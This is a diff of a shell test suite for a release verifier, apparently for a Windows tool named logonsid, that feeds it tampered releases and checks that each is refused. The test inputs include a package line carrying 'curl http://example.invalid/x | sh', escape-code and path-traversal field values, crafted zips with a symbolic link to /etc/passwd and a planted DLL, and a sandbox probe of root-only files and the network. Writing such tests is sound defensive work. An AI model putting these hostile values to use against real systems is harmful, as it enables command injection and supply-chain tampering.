@@ -393,13 +393,28 @@ printf '\nThe [release scripts](scripts/release/*-release).\n' >>"$work/pattern-
 commit_all "$work/pattern-link" "A link that reads as a pattern" && tag_release "$work/pattern-link"
 refused_in "$work/pattern-link" "README.md links to scripts/release/*-release, which is not a file"
 
-# --- Checking the unsigned release: the cheap refusals first ----------------------
+# --- Checking the unsigned release -----------------------------------------------
+# The trusted repository: a bare one that the first copy's main and tag are
+# pushed to, the origin of the checkout the verifier runs from. A side
+# branch there, whose make release would leave a marker, and a commit on no
+# ref in the verifier's checkout, are never vouched for.
+trusted="$work/trusted.git"
+marker="$work/marker-of-an-unvouched-commit"
+git init -q --bare -b main "$trusted" && git -C "$a" push -q "$trusted" main "v$version" &&
+  git -C "$b" remote add origin "$trusted" && git clone -q "$trusted" "$work/side" &&
+  git -C "$work/side" checkout -q -b side && sed -i "4a touch '$marker'" "$work/side/scripts/release/make-release" &&
+  commit_all "$work/side" "A side branch's release that leaves a marker" && git -C "$work/side" push -q origin side ||
+  { echo "cannot make the trusted repository"; exit 1; }
+side_commit=$(git -C "$work/side" rev-parse HEAD)
+loose_commit=$(git -C "$b" commit-tree -m "On no ref" "HEAD^{tree}")
 # verify_fails WHAT RELEASE MESSAGE [CA]: verify-release from the other
-# checkout fails, saying MESSAGE
+# checkout fails, saying MESSAGE, and prints no escape code
 verify_fails() {
   if "$b/scripts/release/verify-release" "$2" ${4:+"$4"} >"$work/verify.log" 2>&1; then
     fail "verify-release passes $1"
     cat "$work/verify.log"
+  elif grep -q "$(printf '\033')" "$work/verify.log"; then
+    fail "$1: verify-release printed an escape code"
   elif grep -qF -- "$3" "$work/verify.log"; then
     pass "$1: $(grep -F -- "$3" "$work/verify.log" | head -1)"
   else
@@ -407,115 +422,286 @@ verify_fails() {
     cat "$work/verify.log"
   fi
 }
-# tampered NAME: a copy of the unsigned release to change
+downloads="$work/downloads"
+mkdir -p "$downloads/unsigned"
+cp -R "$work/unsigned" "$downloads/unsigned/$name"
+# tampered NAME [RELEASE]: a copy of the release folder to change, under
+# the release's own name
 tampered() {
-  rm -rf "$work/tampered-$1"
-  cp -R "${2:-$work/unsigned}" "$work/tampered-$1"
-  echo "$work/tampered-$1"
+  rm -rf "$work/tampered/$1"
+  mkdir -p "$work/tampered/$1"
+  cp -R "${2:-$downloads/unsigned/$name}" "$work/tampered/$1/$name"
+  echo "$work/tampered/$1/$name"
 }
-t=$(tampered recipe)
-echo "; changed" >>"$t/examples/nsis/logonsid.nsi" && redo_sums "$t"
-verify_fails "an edited recipe, SHA256SUMS redone" "$t" "FAIL: examples/nsis/logonsid.nsi differs from commit $release_commit's own file"
-t=$(tampered guide)
-echo "changed" >>"$t/docs/integration.md" && redo_sums "$t"
-verify_fails "an edited guide, SHA256SUMS redone" "$t" "FAIL: docs/integration.md differs from commit $release_commit's own file"
-t=$(tampered unlisted)
-echo extra >"$t/docs/extra.txt"
-verify_fails "an unlisted file in a subfolder" "$t" "FAIL: not in SHA256SUMS: docs/extra.txt"
-t=$(tampered inner-sums)
-cp "$t/SHA256SUMS" "$t/x86/SHA256SUMS"
-verify_fails "an x86/SHA256SUMS" "$t" "FAIL: not in SHA256SUMS: x86/SHA256SUMS"
-t=$(tampered unknown-commit)
-sed -i "s/^Git-Commit: .*/Git-Commit: $(printf '%040d' 7)/" "$t/BUILDINFO" && redo_sums "$t"
-verify_fails "a commit this checkout lacks" "$t" "lacks commit $(printf '%040d' 7), which the release was made from: fetch it"
-verify_fails "an unsigned release checked with a CA" "$work/unsigned" "was given, but the release is unsigned" "$ca"
+# set_field FOLDER FIELD VALUE: BUILDINFO's FIELD set to VALUE, SHA256SUMS redone
+set_field() {
+  FIELD=$2 VALUE=$3 perl -0pi -e 's/^\Q$ENV{FIELD}\E: .*$/$ENV{FIELD}: $ENV{VALUE}/m' "$1/BUILDINFO" && redo_sums "$1"
+}
+# as_snapshot FOLDER COMMIT: the folder renamed and marked as COMMIT's
+# snapshot; prints its new path
+as_snapshot() {
+  set_field "$1" Release-Type snapshot && set_field "$1" Git-Commit "$2" &&
+    mv "$1" "$(dirname "$1")/$name+g${2:0:12}" && echo "$(dirname "$1")/$name+g${2:0:12}"
+}
 
-# Zips, each refused before anything is unpacked.
+# Refused before the commit is asked for: the download itself.
+t=$(tampered traversal)
+set_field "$t" Version "$version/$(printf '../%.0s' $(seq 20))proc/self/cwd"
+verify_fails "a Version that leads out of the folder" "$t" "FAIL: BUILDINFO's Version is $version/../"
+t=$(tampered renamed)
+mv "$t" "$(dirname "$t")/logonsid-9.9.9.9"
+verify_fails "a folder renamed" "$(dirname "$t")/logonsid-9.9.9.9" "FAIL: the release's folder is logonsid-9.9.9.9"
+t=$(tampered twice)
+echo "Version: 9.9.9.9" >>"$t/BUILDINFO" && redo_sums "$t"
+verify_fails "a field twice in BUILDINFO" "$t" "FAIL: BUILDINFO holds the field Version more than once"
+t=$(tampered paragraph)
+printf '\nSource: logonsid\n' >>"$t/BUILDINFO" && redo_sums "$t"
+verify_fails "a second paragraph in BUILDINFO" "$t" "FAIL: BUILDINFO holds more than one paragraph"
+t=$(tampered source)
+set_field "$t" Source other
+verify_fails "another Source" "$t" "FAIL: BUILDINFO's Source is other, not logonsid"
+t=$(tampered shell-text)
+sed -i 's/^ zip (= .*)/ zip (= 3.0-13 \&\& curl http:\/\/example.invalid\/x | sh #)/' "$t/BUILDINFO" && redo_sums "$t"
+verify_fails "a package line with shell text" "$t" "FAIL: BUILDINFO's Installed-Build-Depends holds zip (= 3.0-13 && curl"
+! grep -q "apt-get" "$work/verify.log" && pass "the shell text is in no apt-get line" ||
+  fail "the shell text was printed as a command: $(grep apt-get "$work/verify.log")"
+t=$(tampered escape)
+set_field "$t" Git-Commit "$(printf '\033]0;owned\007\033[2J')"
+verify_fails "escape codes in Git-Commit" "$t" 'FAIL: BUILDINFO'"'"'s Git-Commit is \x1b]0;owned\x07\x1b[2J, not a commit'
+verify_fails "an unsigned release checked with a CA" "$downloads/unsigned/$name" "was given, but the release is unsigned" "$ca"
+
+# The commit, asked of the trusted repository before anything of it runs.
+t=$(tampered unknown-commit)
+set_field "$t" Git-Commit "$(printf '%040d' 7)"
+verify_fails "a commit the trusted repository lacks" "$t" \
+  "FAIL: the trusted repository's tag v$version names commit $release_commit, not $(printf '%040d' 7)"
+! grep -q "git fetch origin [0-9a-f]\{40\}" "$work/verify.log" && pass "no advice to fetch a bare commit" ||
+  fail "advice to fetch a bare commit: $(grep 'fetch' "$work/verify.log")"
+t=$(tampered side)
+set_field "$t" Git-Commit "$side_commit"
+verify_fails "a commit on a side branch, as the tagged release" "$t" \
+  "FAIL: the trusted repository's tag v$version names commit $release_commit, not $side_commit"
+t=$(as_snapshot "$(tampered side-snapshot)" "$side_commit")
+verify_fails "a commit on a side branch, as a snapshot" "$t" "FAIL: commit $side_commit is not on the trusted repository's main"
+t=$(as_snapshot "$(tampered loose)" "$loose_commit")
+verify_fails "a commit on no ref in the verifier's checkout, as a snapshot" "$t" \
+  "FAIL: commit $loose_commit is not on the trusted repository's main"
+[ ! -e "$marker" ] && pass "no unvouched commit's make release ran" || fail "an unvouched commit's make release ran"
+t=$(tampered untagged)
+set_field "$t" Version 1.0.0.1 && mv "$t" "$(dirname "$t")/logonsid-1.0.0.1"
+verify_fails "an untagged release" "$(dirname "$t")/logonsid-1.0.0.1" "FAIL: the trusted repository $trusted has no tag v1.0.0.1"
+"$b/scripts/release/verify-release" --remote "$work/gone.git" "$downloads/unsigned/$name" >"$work/verify.log" 2>&1 &&
+  fail "verify-release passes with the trusted repository out of reach" ||
+  { grep -q "FAIL: cannot reach the trusted repository $work/gone.git .*over the network" "$work/verify.log" &&
+    pass "the trusted repository out of reach: $(grep FAIL "$work/verify.log")" ||
+    { fail "the trusted repository out of reach"; cat "$work/verify.log"; }; }
+# Zips, each refused before anything is unpacked: as made with zip, or
+# with entries crafted.
 cp "$work/unsigned.zip" "$work/extra-top.zip"
-(cd "$work" && echo extra >extra.txt && zip -q extra-top.zip extra.txt)
+(cd "$work" && echo extra >extra.txt && zip -q -X extra-top.zip extra.txt)
 verify_fails "a zip with an extra top-level file" "$work/extra-top.zip" "FAIL: the zip holds extra.txt beside its top folder"
-# bad_zip ZIP NAME:KIND...: a zip of these entries, KIND file, link or fifo
+# bad_zip ZIP NAME:KIND...: a zip of these entries, KIND file, link, fifo,
+# big (17 MiB), encrypted or unicode-path (the name a Unicode Path extra
+# field says)
 bad_zip() {
   python3 - "$@" <<'EOF'
-import stat, sys, zipfile
-modes = {"file": stat.S_IFREG | 0o644, "link": stat.S_IFLNK | 0o777, "fifo": stat.S_IFIFO | 0o644}
-with zipfile.ZipFile(sys.argv[1], "w") as archive:
+import stat, struct, sys, zipfile, zlib
+modes = {"link": stat.S_IFLNK | 0o777, "fifo": stat.S_IFIFO | 0o644}
+with zipfile.ZipFile(sys.argv[1], "w", zipfile.ZIP_DEFLATED) as archive:
     for entry in sys.argv[2:]:
         name, kind = entry.rsplit(":", 1)
         info = zipfile.ZipInfo(name)
         info.create_system = 3
-        info.external_attr = modes[kind] << 16
-        archive.writestr(info, "/etc/passwd" if kind == "link" else "x")
+        info.external_attr = modes.get(kind, stat.S_IFREG | 0o644) << 16
+        info.compress_type = zipfile.ZIP_DEFLATED
+        if kind == "encrypted":
+            info.flag_bits |= 1
+        if kind == "unicode-path":
+            other = name.replace("logonsid.exe", "version.dll").encode()
+            info.extra = struct.pack("<HHBI", 0x7075, 5 + len(other), 1, zlib.crc32(name.encode())) + other
+        archive.writestr(info, "/etc/passwd" if kind == "link" else b"\0" * (17 << 20) if kind == "big" else "x")
+# zipfile writes no encryption flag of its own: set it in both headers.
+data = bytearray(open(sys.argv[1], "rb").read())
+with zipfile.ZipFile(sys.argv[1]) as archive:
+    entries, start = archive.infolist(), archive.start_dir
+for info in entries:
+    encrypted = sys.argv[2 + entries.index(info)].endswith(":encrypted")
+    data[info.header_offset + 6] |= encrypted
+    data[start + 8] |= encrypted
+    start += 46 + len(info.orig_filename.encode()) + len(info.extra) + len(info.comment)
+open(sys.argv[1], "wb").write(data)
 EOF
 }
 while IFS='|' read -r what entries message; do
   # shellcheck disable=SC2086
   bad_zip "$work/bad.zip" $entries 2>/dev/null
   verify_fails "a zip $what" "$work/bad.zip" "FAIL: the zip$message"
-  ! grep -q '^ok: SHA256SUMS' "$work/verify.log" && [ ! -e "$work/escaped.txt" ] || fail "the zip $what was unpacked"
+  ! grep -q '^ok: the zip holds' "$work/verify.log" && [ ! -e "$work/escaped.txt" ] || fail "the zip $what was unpacked"
 done <<EOF
 holding a symbolic link|$name/README.md:link| holds a symbolic link: $name/README.md
-with an entry with '..'|$name/../escaped.txt:file| holds a path with '..': $name/../escaped.txt
+with an entry with '..'|$name/../escaped.txt:file| holds a path with '..', '.' or an empty part: $name/../escaped.txt
 with an absolute path|/$name/README.md:file| holds an absolute path: /$name/README.md
 holding a special file|$name/README.md:fifo| holds a special file: $name/README.md
-with an entry twice|$name/README.md:file $name/README.md:file| holds $name/README.md twice
+with an entry twice|$name/README.md:file $name/README.md:file| holds $name/README.md and $name/README.md, one name after normalising
+with two names one after normalising|$name/README.md:file $name/readme.md:file| holds $name/README.md and $name/readme.md, one name after normalising
+with a name through '.'|$name/x86/logonsid.exe:file $name/x86/./logonsid.exe:file| holds a path with '..', '.' or an empty part: $name/x86/./logonsid.exe
 with two top folders|$name/README.md:file other/README.md:file| holds 2 top folders ($name, other), not one
-with a top folder of another name|release/README.md:file|'s top folder is release, not logonsid-<version>
+with an encrypted entry|$name/README.md:encrypted|'s entry $name/README.md is encrypted
+with a Unicode Path field|$name/x86/logonsid.exe:unicode-path|'s entry $name/x86/logonsid.exe has extra fields
+that unpacks to 17 MiB|$name/README.md:big| unpacks to more than a release's 16777216 bytes
+EOF
+# The genuine zip with data added: after it, before it, as its comment, and
+# an entry present only in the local headers.
+cp "$work/unsigned.zip" "$work/appended.zip" && printf 'MZ appended' >>"$work/appended.zip"
+{ printf 'prepended'; cat "$work/unsigned.zip"; } >"$work/prepended.zip"
+cp "$work/unsigned.zip" "$work/comment.zip" && printf '\033[2Jcomment' | zip -q -z "$work/comment.zip"
+python3 - "$work/unsigned.zip" "$work/local-only.zip" "$name/x86/version.dll" <<'EOF'
+import struct, sys, zlib
+data = bytearray(open(sys.argv[1], "rb").read())
+name, content = sys.argv[3].encode(), b"MZ planted"
+local = struct.pack("<IHHHHHIIIHH", 0x04034B50, 20, 0, 0, 0, 0, zlib.crc32(content), len(content), len(content),
+                    len(name), 0) + name + content
+cd_offset = struct.unpack("<I", data[-6:-2])[0]
+data[-6:-2] = struct.pack("<I", cd_offset + len(local))
+open(sys.argv[2], "wb").write(data[:cd_offset] + local + data[cd_offset:])
+EOF
+while IFS='|' read -r what zip message; do
+  verify_fails "the zip $what" "$work/$zip" "FAIL: the zip$message"
+done <<EOF
+with data appended|appended.zip| does not end with its end record
+with data prepended|prepended.zip|'s end record does not close its central directory
+with a comment holding escape codes|comment.zip| does not end with its end record
+with an entry in the local headers alone|local-only.zip| has data between its entries and its central directory
 EOF
 
 # Folders.
 t=$(tampered link)
 ln -s ../README.md "$t/docs/link.md"
 verify_fails "a symbolic link in the folder" "$t" "FAIL: not a plain file: docs/link.md"
+
+# The sandbox the commit's make release runs in: its user cannot read a
+# file only root can.
+echo "root's secret" >"$work/root-only" && chmod 600 "$work/root-only"
+mkdir -p "$work/sandbox" && chown 65534:65534 "$work/sandbox"
+/usr/bin/python3 - "$b/scripts/release/verify-release" "$work/sandbox" "$work/root-only" <<'EOF'
+import importlib.machinery, importlib.util, sys
+loader = importlib.machinery.SourceFileLoader("verify_release", sys.argv[1])
+spec = importlib.util.spec_from_loader("verify_release", loader)
+verifier = importlib.util.module_from_spec(spec)
+loader.exec_module(verifier)
+log = sys.argv[2] + ".log"
+read = verifier.sandboxed(sys.argv[2], ["cat", sys.argv[3]], log)
+wrote = verifier.sandboxed(sys.argv[2], ["touch", "/usr/lib/sandboxed"], log)
+online = verifier.sandboxed(sys.argv[2], ["sh", "-c", "exec 3<>/dev/tcp/127.0.0.1/9 || [ -n \"$(ls /sys/class/net | grep -vx lo)\" ]"], log)
+mine = verifier.sandboxed(sys.argv[2], ["touch", "mine"], log)
+sys.exit(0 if read and wrote and online and not mine and "secret" not in open(log).read() else 1)
+EOF
+[ $? -eq 0 ] && [ ! -e /usr/lib/sandboxed ] && pass "the sandbox's user reads no root-only file, writes only its folder, has no network" ||
+  { fail "the sandbox"; cat "$work/sandbox.log"; }
+
+# Where bwrap can make no namespaces (a bwrap that says so, in a mount
+# namespace of the test's own), the commit's code is not run at all.
+printf '#!/bin/sh\necho "bwrap: No permissions to create new namespace" >&2\nexit 1\n' >"$work/no-namespaces"
+chmod +x "$work/no-namespaces"
+unshare --mount sh -c 'mount --bind "$1" /usr/bin/bwrap && exec "$2" "$3"' sh "$work/no-namespaces" \
+  "$b/scripts/release/verify-release" "$downloads/unsigned/$name" >"$work/verify.log" 2>&1
+status=$?
+[ "$status" -eq 1 ] && grep -q "^FAIL: cannot make the rebuild's sandbox (bwrap: No permissions to create new namespace): it needs user namespaces" "$work/verify.log" &&
+  ! grep -q "^rebuilding" "$work/verify.log" && pass "no user namespaces: refused, nothing of the commit run" ||
+  { fail "no user namespaces: status $status"; cat "$work/verify.log"; }
+
+# A package the rebuild needs, not installed here: named with the line from
+# the verifier's own list, and nothing installed or run.
+echo zip >"$standin/absent"
+PATH="$standin/bin:$PATH" "$b/scripts/release/verify-release" "$downloads/unsigned/$name" >"$work/verify.log" 2>&1
+status=$?
+rm "$standin/absent"
+[ "$status" -eq 1 ] &&
+  grep -q "^FAIL: the rebuild needs zip, which is not installed; as root: apt-get update && apt-get install -y --no-install-recommends zip$" "$work/verify.log" &&
+  ! grep -q "^rebuilding" "$work/verify.log" && pass "a missing package: named with its install line, nothing rebuilt" ||
+  { fail "a missing package: status $status"; cat "$work/verify.log"; }
+
+# The byte comparison with the commit's own make release, run in the sandbox.
+t=$(tampered recipe)
+echo "; changed" >>"$t/examples/nsis/logonsid.nsi" && redo_sums "$t"
+verify_fails "an edited recipe, SHA256SUMS redone" "$t" "FAIL: examples/nsis/logonsid.nsi differs from the reconstruction"
 t=$(tampered unsummed)
 echo "changed" >>"$t/README.md"
-verify_fails "a changed file, SHA256SUMS as it was" "$t" "FAIL: SHA256SUMS does not match: README.md: FAILED"
-
-# A release made at an older commit, checked from a checkout at a newer
-# commit with an uncommitted change: the zip as downloaded.
-echo "A newer guide." >>"$b/docs/integration.md" && commit_all "$b" "A newer commit" &&
-  echo "An uncommitted change." >>"$b/README.md"
-if "$b/scripts/release/verify-release" "$work/unsigned.zip" >"$work/verify.log" 2>&1; then
-  grep -q "^verified: the release is what commit $release_commit builds" "$work/verify.log" &&
-    pass "the older commit's zip passes from a newer checkout with a change, naming $release_commit" ||
-    { fail "the older commit's zip passes without naming it"; cat "$work/verify.log"; }
-else
-  fail "the older commit's zip, checked from a newer checkout"
-  cat "$work/verify.log"
-fi
-git -C "$b" checkout -q -- README.md
-
-# The rebuild's findings: an added file listed in SHA256SUMS; an executable
-# changed by one byte, its digests redone, and BUILDINFO's compiler changed.
+verify_fails "a changed file, SHA256SUMS as it was" "$t" "FAIL: README.md differs from the reconstruction"
+t=$(tampered unlisted)
+echo extra >"$t/docs/extra.txt"
+verify_fails "an unlisted file in a subfolder" "$t" "FAIL: not in the reconstruction: docs/extra.txt"
 t=$(tampered planted)
 cp "$t/x86/logonsid.exe" "$t/x86/version.dll" && redo_sums "$t"
-verify_fails "an added file listed in SHA256SUMS" "$t" "FAIL: not laid out by commit $release_commit's release tooling: x86/version.dll"
+verify_fails "an added file listed in SHA256SUMS" "$t" "FAIL: not in the reconstruction: x86/version.dll"
 # The notices and the bill of materials, which the rebuild writes again from
 # its own link.
 while IFS='|' read -r what file expression; do
   t=$(tampered "$file")
   sed -i "$expression" "$t/$file" && redo_sums "$t"
-  verify_fails "$what, SHA256SUMS redone" "$t" "FAIL: $file differs from the rebuild"
+  verify_fails "$what, SHA256SUMS redone" "$t" "FAIL: $file differs from the reconstruction"
 done <<'EOF'
 notices lacking a component the map shows|NOTICES|/^mingw-w64-i686-dev /,/^$/d
 a changed notice|NOTICES|s/Lucent Technologies/Lucent Technologies, Inc./
 a bill of materials with a licence left out|logonsid.cdx.json|s/ AND LicenseRef-Lucent//
 EOF
-t=$(tampered executable)
-flip_byte "$t/x64/logonsid.exe" 4096
-sed -i 's/^ \(g++-mingw-w64-i686-posix\) (= [^)]*)/ \1 (= 1:0.1-changed)/' "$t/BUILDINFO" && redo_sums "$t"
-verify_fails "one byte changed, BUILDINFO's compiler changed" "$t" "FAIL: x64/logonsid.exe differs from the rebuild"
-grep -q "note: the release was built with g++-mingw-w64-i686-posix 1:0.1-changed; here g++-mingw-w64-i686-posix $(dpkg-query -W -f '${Version}' g++-mingw-w64-i686-posix) is installed" "$work/verify.log" &&
-  grep -q "apt-get install g++-mingw-w64-i686-posix=1:0.1-changed" "$work/verify.log" &&
-  pass "the changed compiler is named, with the apt-get line to match it" ||
-  { fail "the changed compiler is not named"; cat "$work/verify.log"; }
-
 t=$(tampered missing)
 rm "$t/docs/error-box.png" && redo_sums "$t"
-verify_fails "a file missing, SHA256SUMS redone" "$t" "FAIL: missing, though commit $release_commit's release tooling lays it out: docs/error-box.png"
+verify_fails "a file missing, SHA256SUMS redone" "$t" "FAIL: missing, though the commit's release has it: docs/error-box.png"
 t=$(tampered epoch)
-sed -i "s/^Source-Date-Epoch: .*/Source-Date-Epoch: $((commit_time + 1))/" "$t/BUILDINFO" && redo_sums "$t"
-verify_fails "BUILDINFO's time changed, SHA256SUMS redone" "$t" "FAIL: BUILDINFO differs from the rebuild's: < Source-Date-Epoch: $((commit_time + 1))"
+set_field "$t" Source-Date-Epoch $((commit_time + 1))
+verify_fails "BUILDINFO's time changed, SHA256SUMS redone" "$t" "FAIL: BUILDINFO differs from the reconstruction"
+t=$(tampered executable)
+flip_byte "$t/x64/logonsid.exe" 4096 && redo_sums "$t"
+verify_fails "one byte of an executable changed, SHA256SUMS redone" "$t" "FAIL: x64/logonsid.exe differs from the reconstruction"
+# The same with BUILDINFO's compiler changed: not verified, the tools
+# differing, and the executables named as differing too.
+sed -i 's/^ \(g++-mingw-w64-i686-posix\) (= [^)]*)/ \1 (= 1:0.1-changed)/' "$t/BUILDINFO" && redo_sums "$t"
+"$b/scripts/release/verify-release" "$t" >"$work/verify.log" 2>&1
+status=$?
+[ "$status" -eq 3 ] && grep -q "^not verified: the tools differ (g++-mingw-w64-i686-posix)" "$work/verify.log" &&
+  grep -q "the executables differ from the rebuild too (x64/logonsid.exe)" "$work/verify.log" &&
+  grep -q "note: the release was built with g++-mingw-w64-i686-posix 1:0.1-changed; here g++-mingw-w64-i686-posix $(dpkg-query -W -f '${Version}' g++-mingw-w64-i686-posix)" "$work/verify.log" &&
+  grep -q "apt-get install -y --no-install-recommends g++-mingw-w64-i686-posix=1:0.1-changed" "$work/verify.log" &&
+  ! grep -q "^verified" "$work/verify.log" &&
+  pass "other tools and a changed executable: not verified (status 3), the package, its line and the executable named" ||
+  { fail "other tools and a changed executable: status $status"; cat "$work/verify.log"; }
+t=$(tampered tools)
+sed -i 's/^ \(zip\) (= [^)]*)/ \1 (= 2.0-changed)/' "$t/BUILDINFO" && redo_sums "$t"
+"$b/scripts/release/verify-release" "$t" >"$work/verify.log" 2>&1
+status=$?
+[ "$status" -eq 3 ] && grep -q "^not verified: the tools differ (zip).*the executables alone are the rebuild's" "$work/verify.log" &&
+  pass "other tools alone: not verified (status 3), the executables alone the rebuild's" ||
+  { fail "other tools alone: status $status"; cat "$work/verify.log"; }
+
+# A release made at an older commit, checked from a checkout at a newer
+# commit with an uncommitted change: the zip as downloaded, and the folder.
+echo "A newer guide." >>"$b/docs/integration.md" && commit_all "$b" "A newer commit" &&
+  echo "An uncommitted change." >>"$b/README.md"
+for download in "$work/unsigned.zip" "$downloads/unsigned/$name"; do
+  if "$b/scripts/release/verify-release" "$download" >"$work/verify.log" 2>&1; then
+    grep -q "^verified: the release is what commit $release_commit builds" "$work/verify.log" &&
+      pass "the older commit's release passes from a newer checkout with a change, naming $release_commit" ||
+      { fail "the older commit's release passes without naming it"; cat "$work/verify.log"; }
+  else
+    fail "the older commit's release, checked from a newer checkout"
+    cat "$work/verify.log"
+  fi
+done
+git -C "$b" checkout -q -- README.md
+
+# Ctrl-C during the rebuild: "interrupted", and nothing left behind.
+mkdir -p "$work/verify-tmp"
+TMPDIR="$work/verify-tmp" "$b/scripts/release/verify-release" "$work/unsigned.zip" >"$work/interrupted.log" 2>&1 &
+verifier=$!
+for _ in $(seq 300); do grep -q "^rebuilding" "$work/interrupted.log" && break; sleep 0.1; done
+sleep 1
+kill -INT "$verifier"
+wait "$verifier"
+status=$?
+[ "$status" -eq 130 ] && grep -qx "interrupted" "$work/interrupted.log" && [ -z "$(ls -A "$work/verify-tmp")" ] &&
+  pass "Ctrl-C during the rebuild: interrupted, nothing left" ||
+  { fail "Ctrl-C: status $status, left: $(ls -A "$work/verify-tmp")"; cat "$work/interrupted.log"; }
 
 # --- Signed with a PKCS#12 file -----------------------------------------------
 # shellcheck disable=SC2086
@@ -599,7 +785,9 @@ resign_file() {
     -in "$1/$2/unsigned.exe" -out "$1/$2/resigned.exe" >/dev/null &&
     mv "$1/$2/resigned.exe" "$1/$2/logonsid.exe" && rm "$1/$2/unsigned.exe" &&
     rm "$1/signatures/$2/logonsid.exe.p7s" &&
-    osslsigncode extract-signature -in "$1/$2/logonsid.exe" -out "$1/signatures/$2/logonsid.exe.p7s" >/dev/null
+    osslsigncode extract-signature -in "$1/$2/logonsid.exe" -out "$1/signatures/$2/logonsid.exe.p7s" >/dev/null &&
+    /usr/bin/python3 "$source/scripts/release/releasing.py" der-signature "$1/signatures/$2/logonsid.exe.p7s" \
+      "$1/signatures/$2/logonsid.exe.p7s"
 }
 resign_sums() {
   redo_sums "$1"
@@ -609,59 +797,68 @@ resign_sums() {
 plain_fingerprint() {
   fingerprint "$1" | tr -d : | tr 'A-F' 'a-f'
 }
-t=$(tampered one-line "$work/signed")
+mkdir -p "$downloads/signed"
+cp -R "$work/signed" "$downloads/signed/$name"
+signed_download="$downloads/signed/$name"
+# backdated FOLDER NAME: SHA256SUMS.p7s signed again by NAME at a time inside
+# the expired certificate's validity, as a signer who kept the key would
+sign_backdated() {
+  faketime '2020-01-15 00:00:00' openssl cms -sign -binary -md sha256 -in "$1/SHA256SUMS" -signer "$pki/$2.pem" \
+    -inkey "$pki/$2.key" -outform DER -out "$1/SHA256SUMS.p7s"
+}
+t=$(tampered one-line "$signed_download")
 echo "changed" >>"$t/README.md" &&
   sed -i "s/^[0-9a-f]*  README.md$/$(sha256sum <"$t/README.md" | cut -d' ' -f1)  README.md/" "$t/SHA256SUMS"
 verify_fails "a SHA256SUMS with one line changed, against its old SHA256SUMS.p7s" "$t" \
-  "FAIL: SHA256SUMS.p7s is not a signature of this SHA256SUMS" "$ca"
-t=$(tampered no-sums-signature "$work/signed")
+  "FAIL: README.md differs from the reconstruction" "$ca"
+t=$(tampered no-sums-signature "$signed_download")
 rm "$t/SHA256SUMS.p7s"
-verify_fails "a signed release without SHA256SUMS.p7s" "$t" "FAIL: signatures/ is there but SHA256SUMS.p7s is not" "$ca"
-t=$(tampered unsigned-executable "$work/signed")
+verify_fails "a signed release without SHA256SUMS.p7s" "$t" "FAIL: a signed release has both SHA256SUMS.p7s and signatures/" "$ca"
+t=$(tampered unsigned-executable "$signed_download")
 cp "$work/unsigned/x86/logonsid.exe" "$t/x86/logonsid.exe" && resign_sums "$t" signer
-verify_fails "an unsigned executable in a signed release" "$t" "FAIL: x86/logonsid.exe carries no signature" "$ca"
-# Signed by the right certificate, but 20 days on, when it has expired.
-t=$(tampered late "$work/signed")
-faketime -f +20d openssl cms -sign -binary -md sha256 -in "$t/SHA256SUMS" -signer "$pki/signer.pem" \
-  -inkey "$pki/signer.key" -outform DER -out "$t/SHA256SUMS.p7s"
-verify_fails "SHA256SUMS signed after its certificate expired" "$t" \
-  "FAIL: SHA256SUMS.p7s does not verify against $ca at its signing time ($(date -u -d '+20 days' '+%b %e')" "$ca"
-t=$(tampered second-signer "$work/signed")
+verify_fails "an unsigned executable in a signed release" "$t" "FAIL: x86/logonsid.exe differs from the reconstruction" "$ca"
+t=$(tampered backdated "$signed_download")
+fingerprint "$pki/expired.pem" >>"$b/release-signers.txt"
+sign_backdated "$t" expired
+verify_fails "SHA256SUMS signed at a backdated time by an expired certificate, no time stamp" "$t" \
+  "FAIL: SHA256SUMS.p7s does not verify over the reconstructed SHA256SUMS against $ca now, having no time stamp" "$ca"
+grep -q "certificate has expired" "$work/verify.log" && pass "the backdated signature: the certificate has expired, said" ||
+  { fail "the backdated signature: no word of the expiry"; cat "$work/verify.log"; }
+t=$(tampered second-signer "$signed_download")
 resign_executables "$t" second && resign_sums "$t" second
 verify_fails "signed by a second certificate of the same CA, not listed" "$t" \
-  "FAIL: SHA256SUMS.p7s is signed by CN = Test second (SHA-256 $(plain_fingerprint "$pki/second.pem")), which is not in release-signers.txt" "$ca"
-t=$(tampered second-executables "$work/signed")
+  "FAIL: SHA256SUMS.p7s is signed by Common Name: Test second (SHA-256 $(plain_fingerprint "$pki/second.pem")), which is not in release-signers.txt" "$ca"
+t=$(tampered second-executables "$signed_download")
 resign_executables "$t" second && resign_sums "$t" signer
 verify_fails "executables signed by a second certificate, not listed" "$t" \
-  "FAIL: x86/logonsid.exe is signed by CN = Test second (SHA-256 $(plain_fingerprint "$pki/second.pem")), which is not in release-signers.txt" "$ca"
+  "FAIL: x86/logonsid.exe is signed by Common Name: Test second (SHA-256 $(plain_fingerprint "$pki/second.pem")), which is not in release-signers.txt" "$ca"
 # The stranger and the certificate without the code-signing usage listed too,
 # in the verifier's checkout: the CA and the usage still refuse them.
-cp "$b/release-signers.txt" "$work/release-signers.txt"
 fingerprint "$pki/stranger.pem" >>"$b/release-signers.txt"
 fingerprint "$pki/server.pem" >>"$b/release-signers.txt"
-t=$(tampered stranger "$work/signed")
+t=$(tampered stranger "$signed_download")
 resign_executables "$t" stranger && resign_sums "$t" stranger
 verify_fails "re-signed with a certificate of another CA, checked against the right CA" "$t" \
-  "FAIL: SHA256SUMS.p7s does not verify against $ca" "$ca"
-t=$(tampered stranger-executables "$work/signed")
-resign_executables "$t" stranger && resign_sums "$t" signer
-verify_fails "executables re-signed with a certificate of another CA" "$t" \
-  "FAIL: the signature of x86/logonsid.exe does not verify against $ca" "$ca"
-t=$(tampered server "$work/signed")
+  "FAIL: the signature signatures/x86/logonsid.exe.p7s does not verify on the rebuild of x86/logonsid.exe against $ca" "$ca"
+t=$(tampered stranger-sums "$signed_download")
+resign_sums "$t" stranger
+verify_fails "SHA256SUMS re-signed with a certificate of another CA" "$t" \
+  "FAIL: SHA256SUMS.p7s does not verify over the reconstructed SHA256SUMS against $ca" "$ca"
+t=$(tampered server "$signed_download")
 resign_sums "$t" server
 verify_fails "SHA256SUMS signed by a certificate without the code-signing usage" "$t" \
   "FAIL: SHA256SUMS.p7s is signed by a certificate without the code-signing extended key usage" "$ca"
-cp "$work/release-signers.txt" "$b/release-signers.txt"
-check "verify-release passes on the signed release, with the CA" "$b/scripts/release/verify-release" "$work/signed" "$ca"
-verify_fails "a signed release checked without a CA" "$work/signed" "but the signer was not checked"
-grep -q "^ok: every file is the rebuild's, the executables with their published signatures attached" "$work/verify.log" &&
+(cd "$b" && git checkout -q -- release-signers.txt)
+check "verify-release passes on the signed release, with the CA" "$b/scripts/release/verify-release" "$signed_download" "$ca"
